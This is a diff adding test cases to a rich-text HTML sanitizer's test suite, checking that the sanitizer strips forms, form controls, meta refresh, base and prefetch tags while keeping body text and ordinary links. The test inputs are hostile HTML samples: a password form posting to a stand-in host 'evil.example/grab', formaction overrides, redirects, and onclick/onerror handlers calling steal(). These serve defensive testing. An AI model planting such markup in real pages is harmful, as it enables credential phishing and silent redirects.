@@ -28,6 +28,52 @@ describe('sanitizeRichText', () => {
   })
 
   it.each([
+    [
+      'a form with its fields',
+      '<form action="https://evil.example/grab"><input name="password" type="password"><button>登录</button></form><p>正文</p>',
+      'form, input, button',
+    ],
+    [
+      'a form control outside a form',
+      '<button type="submit" formaction="https://evil.example/grab">确定</button><p>正文</p>',
+      'button',
+    ],
+    [
+      'a choice and a text field',
+      '<select name="bank"><option>evil</option></select><textarea>evil</textarea><p>正文</p>',
+      'select, option, textarea',
+    ],
+    [
+      'a field tied to a form by name',
+      '<input form="login" formaction="https://evil.example/grab"><datalist><option value="evil"></datalist><p>正文</p>',
+      'input, datalist, option',
+    ],
+    [
+      'a meta refresh',
+      '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>正文</p>',
+      'meta',
+    ],
+    ['a base address', '<base href="https://evil.example/"><p>正文</p>', 'base'],
+    ['a preloaded link', '<link rel="prefetch" href="https://evil.example/"><p>正文</p>', 'link'],
+  ])('removes %s, which could submit or navigate by itself', (_name, html, selector) => {
+    const root = parsed(html)
+    expect(root.querySelector(selector)).toBeNull()
+    expect(root.querySelector('[action], [formaction], [http-equiv]')).toBeNull()
+    expect(root.innerHTML).not.toContain('evil.example')
+    expect(root.querySelector('p')?.textContent).toBe('正文')
+  })
+
+  it('keeps the text of a form it removes, and links that open only when tapped', () => {
+    const root = parsed(
+      '<form><p>请阅读<a href="https://portal.velmora.example/cms/terms">条款</a></p><button>同意</button></form>',
+    )
+    expect(root.querySelector('a')?.getAttribute('href')).toBe(
+      'https://portal.velmora.example/cms/terms',
+    )
+    expect(root.textContent).toContain('请阅读条款')
+  })
+
+  it.each([
     ['onclick', '<p onclick="steal()">第一条</p>'],
     ['onerror', '<img src="x.png" onerror="steal()">'],
     ['onload', '<svg onload="steal()"><circle r="1"></circle></svg>'],
